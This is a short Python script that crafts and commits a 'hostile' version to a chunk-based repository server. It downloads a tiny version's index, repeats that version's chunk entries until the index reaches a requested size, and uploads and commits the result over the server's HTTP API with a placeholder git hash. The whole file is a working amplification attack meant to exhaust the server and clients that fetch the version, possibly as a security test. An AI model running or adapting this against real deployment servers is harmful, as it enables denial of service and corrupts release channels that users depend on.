#!/usr/bin/env python3
"""Commits a hostile version whose index lists the chunks of another version's stream over and
over: the stream of a tiny tree, repeated until the index is as large as asked.

  craft.py <server address> <repository> <tiny version> <hostile version> <index bytes>

Both versions are on branch prod for linux.amd64. The hostile index keeps the tiny version's
index header; its chunks are the tiny version's chunks, in order, repeated as many times as fit
in <index bytes> (each entry takes 40 bytes). Prints the number of chunks listed.
"""
import json
import struct
import sys
import urllib.request

TABLE = 0xE75B9E112F17417D
TABLE_TAIL = 0x4B4F050E5549ECD1


def request(base, method, path, body=None):
    req = urllib.request.Request(base + path, data=body, method=method)
    with urllib.request.urlopen(req) as resp:
        return resp.read()


def main():
    base, repo, tiny, hostile, size = sys.argv[1:6]
    fields = {"name": repo, "branch": "prod", "system": "linux.amd64"}
    query = "&".join(f"{k}={v}" for k, v in {**fields, "version": tiny}.items())
    tiny_id = json.loads(request(base, "GET", "/meta/get_repo_version?" + query))["data"]["id"]
    index = request(base, "GET", "/index/" + tiny_id)
    header = index[:48]
    entries = []
    at = 64
    previous = 0
    while True:
        (offset,) = struct.unpack_from("<Q", index, at)
        if offset == 0:
            break
        entries.append((offset - previous, index[at + 8 : at + 40]))
        previous = offset
        at += 40
    repeats = max(1, (int(size) - 104) // (40 * len(entries)))
    body = bytearray(header)
    body += struct.pack("<QQ", 0xFFFFFFFFFFFFFFFF, TABLE)
    offset = 0
    for _ in range(repeats):
        for chunk_size, chunk_id in entries:
            offset += chunk_size
            body += struct.pack("<Q", offset) + chunk_id
    table = len(body) - 48 + 40
    body += struct.pack("<QQQQQ", 0, 0, 48, table, TABLE_TAIL)

    reserved = {**fields, "version": hostile}
    version_id = json.loads(
        request(base, "PUT", "/meta/new_repo_version_id", json.dumps(reserved).encode())
    )["data"]["id"]
    request(base, "PUT", "/index/" + version_id, bytes(body))
    commit = {**reserved, "id": version_id, "git_hash": "0" * 40, "description": "hostile",
              "build_time": 1}
    request(base, "PUT", "/meta/commit_repo_version", json.dumps(commit).encode())
    print(repeats * len(entries))


if __name__ == "__main__":
    main()
